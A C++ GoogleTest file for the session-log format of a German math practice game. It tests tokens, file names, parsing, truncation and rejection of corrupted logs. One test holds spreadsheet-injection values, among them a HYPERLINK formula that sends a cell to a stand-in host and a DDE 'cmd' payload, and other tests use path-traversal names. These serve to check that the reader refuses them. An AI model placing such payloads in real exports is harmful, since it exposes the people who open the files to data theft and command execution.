// SPDX-FileCopyrightText: 2026 Messwirbel-Team
// SPDX-License-Identifier: GPL-3.0-or-later

#include <gtest/gtest.h>

#include <string>
#include <utility>

#include "practicelog/log_format.h"

namespace practicelog {
namespace {

// The start used throughout, as year, month, day, hour, minute, second: 2026-12-17 08:05:09.
const Stamp Start{2026, 12, 17, 8, 5, 9};

// The fields are, in order, Kürzel, start, game type, number kind and selection. They are written
// as the Kürzel, Beginn, Spieltyp, Zahlen and Auswahl lines.
Header SampleHeader() {
    return {"K07", Start, "verbinden", "natürliche Zahlen", "++++---"};
}

// Header, one right and one wrong task, then an end line with 9 points and no victory. A task's
// fields are family, task text, answer, right answer, verdict, points after the task and game
// type.
std::string SampleLog() {
    return HeaderLines(SampleHeader()) +
           TaskLine({"Längenmaße", "79218 cm = ", "79218 cm", "79218 cm", true, 12, ""}) +
           TaskLine({"Flächenmaße", "7 m² = ", "700 dm²", "70000 cm²", false, 9, ""}) +
           EndLine({{2026, 12, 17, 8, 25, 0}, 9, false});
}

// A valid token is 1 to 12 ASCII letters or digits. The rows probe each border: empty, 13
// characters, a space, path separators, "..", an umlaut, a tab, an underscore and a line break.
TEST(Token, LettersAndDigitsUpToTwelve) {
    struct Row {
        const char* token;
        bool valid;
    };
    const Row rows[] = {
        {"K07", true},
        {"a", true},
        {"ABCDEFGHIJKL", true},
        {"", false},
        {"ABCDEFGHIJKLM", false},
        {"K 07", false},
        {"../K07", false},
        {"K/07", false},
        {"K\\07", false},
        {"..", false},
        {"Kä07", false},
        {"K07\t", false},
        {"K_07", false},
        {"K07\n", false},
    };
    for (const Row& row : rows)
        EXPECT_EQ(IsValidToken(row.token), row.valid) << row.token;
}

TEST(FileName, CarriesKuerzelDayAndMinuteAndReadsBack) {
    // The name keeps the Kürzel, the day and the minute and drops the seconds. A third argument
    // appends "_n" before the extension.
    EXPECT_EQ(LogFileName("K07", Start), "K07_2026-12-17_0805.mwlog");
    EXPECT_EQ(LogFileName("K07", Start, 3), "K07_2026-12-17_0805_3.mwlog");
    const auto parts = ParseLogFileName("K07_2026-12-17_0805_3.mwlog");
    ASSERT_TRUE(parts);
    EXPECT_EQ(parts->Token, "K07");
    // Folds year, month and day into one number so the whole date is compared at once.
    EXPECT_EQ(parts->Year * 10000 + parts->Month * 100 + parts->Day, 20261217);
    // Each name is refused for one reason: wrong extension, no date, month 13, a path, a
    // three-digit time, a non-numeric suffix, or only an extension.
    for (const char* foreign :
         {"K07_2026-12-17_0805.txt", "notes.mwlog", "K07_2026-13-17_0805.mwlog",
          "../x_2026-12-17_0805.mwlog", "K07_2026-12-17_805.mwlog", "K07_2026-12-17_0805_x.mwlog",
          ".mwlog"})
        EXPECT_FALSE(ParseLogFileName(foreign)) << foreign;
}

TEST(Lines, AreTabSeparatedUtf8AsAParentReadsThem) {
    // The first line names the format and its version (1). Every other line is a tab-separated key
    // and values. The verdict is written "richtig" or "falsch", and the end line carries the time,
    // the points and "kein Sieg".
    EXPECT_EQ(SampleLog(), "Messwirbel-Protokoll\t1\n"
                           "Kürzel\tK07\n"
                           "Beginn\t2026-12-17 08:05:09\n"
                           "Spieltyp\tverbinden\n"
                           "Zahlen\tnatürliche Zahlen\n"
                           "Auswahl\t++++---\n"
                           "Aufgabe\tLängenmaße\t79218 cm = \t79218 cm\t79218 cm\trichtig\t12\n"
                           "Aufgabe\tFlächenmaße\t7 m² = \t700 dm²\t70000 cm²\tfalsch\t9\n"
                           "Ende\t2026-12-17 08:25:00\t9\tkein Sieg\n");
}

TEST(Lines, ATypedTabOrLineBreakCannotSplitARecord) {
    // A tab, LF or CR typed into the answer becomes a space: "1\t000\ng\r" is written as "1 000 g
    // ". Negative points are written with their sign.
    const std::string line =
        TaskLine({"Massen", "1 kg = ", "1\t000\ng\r", "1000 g", false, -3, ""});
    EXPECT_EQ(line, "Aufgabe\tMassen\t1 kg = \t1 000 g \t1000 g\tfalsch\t-3\n");
    // A header followed by a single task line is already a readable log, even without an end line.
    const ReadResult back = ReadLog("x", HeaderLines(SampleHeader()) + line);
    ASSERT_TRUE(back.Log) << back.Problem;
    EXPECT_EQ(back.Log->Tasks.at(0).Answer, "1 000 g ");
    EXPECT_EQ(back.Log->Tasks.at(0).PointsAfter, -3);
}

TEST(Read, GivesBackWhatWasWritten) {
    const ReadResult read = ReadLog("K07_2026-12-17_0805.mwlog", SampleLog());
    ASSERT_TRUE(read.Log) << read.Problem;
    const Session& log = *read.Log;
    EXPECT_EQ(log.FileName, "K07_2026-12-17_0805.mwlog");
    EXPECT_EQ(log.Head.Token, "K07");
    EXPECT_EQ(log.Head.Start, Start);
    EXPECT_EQ(log.Head.NumberKind, "natürliche Zahlen");
    EXPECT_EQ(log.Head.Selection, "++++---");
    ASSERT_EQ(log.Tasks.size(), 2u);
    EXPECT_EQ(log.Tasks[0].TaskLine, "79218 cm = ");
    EXPECT_TRUE(log.Tasks[0].Right);
    EXPECT_EQ(log.Tasks[1].RightAnswer, "70000 cm²");
    EXPECT_FALSE(log.Tasks[1].Right);
    ASSERT_TRUE(log.End);
    EXPECT_EQ(log.End->Points, 9);
    EXPECT_FALSE(log.End->Victory);
}

TEST(Read, SettingsChangedBetweenTasksGoWithTheTasksAfterThem) {
    Header later = SampleHeader();
    later.GameType = "zerlegen";
    later.Selection = "+++++++";
    // Only the keys that differ are written. Headers that are equal give an empty string, so
    // nothing is added between the tasks.
    const std::string change = ChangeLines(SampleHeader(), later);
    EXPECT_EQ(change, "Spieltyp\tzerlegen\nAuswahl\t+++++++\n");
    EXPECT_EQ(ChangeLines(later, later), "");
    const TaskRecord task{"Zeiten", "1 h = ", "60 min", "60 min", true, 5, ""};
    const ReadResult read =
        ReadLog("x", HeaderLines(SampleHeader()) + TaskLine(task) + change + TaskLine(task));
    ASSERT_TRUE(read.Log) << read.Problem;
    // Head keeps the values of the first header. Each task's GameType is "game type, number kind"
    // as they stand at that task's line.
    EXPECT_EQ(read.Log->Head.GameType, "verbinden"); // the header keeps the first
    EXPECT_EQ(read.Log->Tasks.at(0).GameType, "verbinden, natürliche Zahlen");
    EXPECT_EQ(read.Log->Tasks.at(1).GameType, "zerlegen, natürliche Zahlen");
}

TEST(Read, TheKindOfTaskWhenWritten) {
    TaskRecord task{"Flächenmaße", "7 m² = ", "700 dm²", "70000 cm²", false, 9, ""};
    task.KindCode = "4-3-z-n";
    task.KindName = "m² und a, zerlegen, natürliche Zahlen";
    const std::string line = TaskLine(task);
    // A task with a kind gets two more fields, code and name, making nine fields in place of
    // seven.
    EXPECT_EQ(line, "Aufgabe\tFlächenmaße\t7 m² = \t700 dm²\t70000 cm²\tfalsch\t9\t4-3-z-n\t"
                    "m² und a, zerlegen, natürliche Zahlen\n");
    // Cutting SampleLog at its end line and appending the new line gives three tasks: the two
    // seven-field ones (index 0 has an empty kind) and the nine-field one at index 2. The end line
    // must go, because a task after it is refused.
    const ReadResult read = ReadLog("x", SampleLog().substr(0, SampleLog().rfind("Ende\t")) + line);
    ASSERT_TRUE(read.Log) << read.Problem;
    EXPECT_EQ(read.Log->Tasks.at(0).KindCode, "");
    EXPECT_EQ(read.Log->Tasks.at(2).KindCode, "4-3-z-n");
    EXPECT_EQ(read.Log->Tasks.at(2).KindName, task.KindName);
}

TEST(Read, ALogWithoutEndLineStillCounts) {
    // A killed game leaves every judged task; the reader keeps them all.
    std::string log = SampleLog();
    // Erases from the last "Ende\t" to the end of the text, as a game that was killed would leave
    // it.
    log.erase(log.rfind("Ende\t"));
    const ReadResult read = ReadLog("x", log);
    ASSERT_TRUE(read.Log) << read.Problem;
    EXPECT_EQ(read.Log->Tasks.size(), 2u);
    EXPECT_FALSE(read.Log->End);
}

TEST(Read, AWindowsEditorsLineEndsAreAccepted) {
    std::string log;
    // Turns every LF into CRLF.
    for (char c : SampleLog())
        log += c == '\n' ? std::string("\r\n") : std::string(1, c);
    EXPECT_TRUE(ReadLog("x", log).Log);
}

TEST(Read, NamesEveryKindOfBadFileWithoutThrowing) {
    const std::string good = SampleLog();
    std::string late = good + TaskLine({"Massen", "1 g = ", "1", "1000 mg", false, 1, ""});
    // A valid first line with no header after it.
    std::string noHeader = "Messwirbel-Protokoll\t1\n";
    struct Row {
        const char* name;
        std::string bytes;
        const char* problemStart;
    };
    const Row rows[] = {
        {"empty", "", "kein Messwirbel-Protokoll"},
        {"foreign text", "Liebe Eltern,\n", "kein Messwirbel-Protokoll"},
        {"newer version", "Messwirbel-Protokoll\t2\n", "unbekannte Fassung"},
        {"header only begun", noHeader, "halb geschrieben: der Kopf"},
        {"task after the end", late, "beschädigt: Zeile 10 folgt auf die Endzeile"},
        {"not UTF-8", "Messwirbel-Protokoll\t1\nK\xFCrzel\tK07\n", "beschädigt: kein UTF-8"},
        {"bad Kürzel", "Messwirbel-Protokoll\t1\nKürzel\t../x\n", "beschädigt: Zeile 2"},
        {"bad time", "Messwirbel-Protokoll\t1\nKürzel\tK1\nBeginn\t2026-12-17\n",
         "beschädigt: Zeile 3"},
        {"short task line", HeaderLines(SampleHeader()) + "Aufgabe\tMassen\t1 g = \n",
         "beschädigt: Zeile 7"},
        {"bad verdict", HeaderLines(SampleHeader()) + "Aufgabe\tM\tA\tB\tC\tvielleicht\t3\n",
         "beschädigt: Zeile 7"},
        {"eight fields", HeaderLines(SampleHeader()) + "Aufgabe\tM\tA\tB\tC\trichtig\t3\t4-3-z-n\n",
         "beschädigt: Zeile 7"},
        {"empty kind", HeaderLines(SampleHeader()) + "Aufgabe\tM\tA\tB\tC\trichtig\t3\t\tm²\n",
         "beschädigt: Zeile 7"},
        {"bad points", HeaderLines(SampleHeader()) + "Aufgabe\tM\tA\tB\tC\trichtig\t3x\n",
         "beschädigt: Zeile 7"},
        {"task before the head", "Messwirbel-Protokoll\t1\nAufgabe\tM\tA\tB\tC\trichtig\t3\n",
         "beschädigt: Zeile 2"},
        {"unknown line", HeaderLines(SampleHeader()) + "Name\tMax Muster\n",
         "beschädigt: Zeile 7 ist unbekannt"},
        {"header after a task",
         HeaderLines(SampleHeader()) + "Aufgabe\tMassen\tA\tB\tC\trichtig\t3\nKürzel\tK08\n",
         "beschädigt: Zeile 8"},
        {"too large", "Messwirbel-Protokoll\t1\n" + std::string(MaxLogBytes, 'x'), "kein"},
    };
    for (const Row& row : rows) {
        const ReadResult read = ReadLog("x", row.bytes);
        EXPECT_FALSE(read.Log) << row.name;
        // rfind(prefix, 0) returns 0 only when Problem starts with the prefix, so this is a
        // starts-with test.
        EXPECT_EQ(read.Problem.rfind(row.problemStart, 0), 0u) << row.name << ": " << read.Problem;
    }
}

// Only what the game writes: a field a spreadsheet would run as a formula,
// a name of no family, a control character are refused with the line and
// the number of tasks that go uncounted.
TEST(Read, TakesOnlyWhatTheGameWrites) {
    const std::string head = HeaderLines(SampleHeader());
    const std::string task = "Aufgabe\tMassen\t1 kg = \t1000 g\t1000 g\trichtig\t4\n";
    // The family, game type, number kind and selection must be values the game knows. Formula
    // starts and a trailing space are refused like any unknown name. The count in brackets covers
    // the task lines lost: one task before and one after a bad Auswahl line give 2, and a good
    // task plus the bad task line itself also give 2.
    const std::pair<std::string, const char*> rows[] = {
        {head + "Aufgabe\t=HYPERLINK(\"http://x.invalid/?\"&A1)\tA\tB\tC\tfalsch\t0\n",
         "beschädigt: Zeile 7 nennt keine Familie des Spiels"},
        {head + "Aufgabe\t@SUM(1+1)*cmd|x\tA\tB\tC\tfalsch\t0\n", "Zeile 7 nennt keine Familie"},
        {head + "Aufgabe\t+1+1\tA\tB\tC\tfalsch\t0\n", "Zeile 7 nennt keine Familie"},
        {head + "Aufgabe\tMassen \tA\tB\tC\tfalsch\t0\n", "Zeile 7 nennt keine Familie"},
        {head + "Aufgabe\tMassen\t1 kg\r= \tB\tC\tfalsch\t0\n", "Zeile 7 enthält Steuerzeichen"},
        {"Messwirbel-Protokoll\t1\nKürzel\tK07\nBeginn\t2026-12-17 08:05:09\nSpieltyp\t-1+1\n",
         "beschädigt: Zeile 4 nennt keinen Spieltyp des Spiels"},
        {"Messwirbel-Protokoll\t1\nKürzel\tK07\nZahlen\tDezimal\n",
         "beschädigt: Zeile 3 nennt keine Zahlenart des Spiels"},
        {head + task + "Auswahl\t++++--x\n" + task,
         "beschädigt: Zeile 8 nennt keine Auswahl des Spiels (2 Aufgaben nicht gezählt)"},
        {head + task + "Aufgabe\tMassen\tA\tB\tC\tja\t0\n",
         "beschädigt: Zeile 8 ist keine vollständige Aufgabenzeile (2 Aufgaben nicht gezählt)"},
        {head + "Zahlen\tKomma-Zahlen\nAufgabe\t=1\tA\tB\tC\tfalsch\t0\n",
         "beschädigt: Zeile 8 nennt keine Familie des Spiels (1 Aufgabe nicht gezählt)"},
    };
    // Find, not a prefix test: several rows give only the middle of the message.
    for (const auto& [bytes, problem] : rows) {
        const ReadResult read = ReadLog("x", bytes);
        EXPECT_FALSE(read.Log) << problem;
        EXPECT_NE(read.Problem.find(problem), std::string::npos) << read.Problem;
    }
    // Every name in FamilyNames passes. The "Zahlen" change after the task also shows that
    // "Komma-Zahlen" is a valid number kind.
    for (std::string_view family : FamilyNames)
        EXPECT_TRUE(ReadLog("x", head + "Aufgabe\t" + std::string(family) +
                                     "\t1 = \t1\t1\trichtig\t1\nZahlen\tKomma-Zahlen\n")
                        .Log)
            << family;
}

// A write cut short leaves a half last line, perhaps in the middle of a
// character: every whole line before it counts, and the cut is noted.
TEST(Read, AHalfLastLineLosesOnlyItself) {
    const std::string whole = HeaderLines(SampleHeader()) +
                              TaskLine({"Zeiten", "1 h = ", "60 min", "60 min", true, 5, ""});
    // Three cut endings: a single letter, a line broken after the lead byte of a two-byte UTF-8
    // character, and a task line short of fields. In each case the one whole task is kept,
    // LastLineCut is set and there is no end.
    for (const std::string half : {"A", "Aufgabe\tFl\xC3", "Aufgabe\tMassen\t1 kg = \t1000 g"}) {
        const ReadResult read = ReadLog("x", whole + half);
        ASSERT_TRUE(read.Log) << read.Problem;
        EXPECT_EQ(read.Log->Tasks.size(), 1u);
        EXPECT_TRUE(read.Log->LastLineCut);
        EXPECT_FALSE(read.Log->End);
    }
    const ReadResult complete = ReadLog("x", whole);
    ASSERT_TRUE(complete.Log);
    EXPECT_FALSE(complete.Log->LastLineCut);
    // A cut inside the header is not forgiven: with the header incomplete the whole log is
    // refused.
    EXPECT_EQ(ReadLog("x", "Messwirbel-Protokoll\t1\nKürzel\tK07\nBeg").Problem,
              "halb geschrieben: der Kopf des Protokolls fehlt");
}

TEST(Stamp, ReadsOnlyWholeTimes) {
    EXPECT_EQ(ParseStamp("2026-12-17 08:05:09"), Start);
    EXPECT_EQ(StampText(Start), "2026-12-17 08:05:09");
    // Only the full "YYYY-MM-DD HH:MM:SS" form is read. A missing time, hour 24, month 0, a "T"
    // separator, a non-digit and a leading sign are each refused.
    for (const char* bad : {"2026-12-17", "2026-12-17 24:00:00", "2026-00-17 08:05:09",
                            "2026-12-17T08:05:09", "2026-12-17 08:05:0x", "+026-12-17 08:05:09"})
        EXPECT_FALSE(ParseStamp(bad)) << bad;
}

} // namespace
} // namespace practicelog
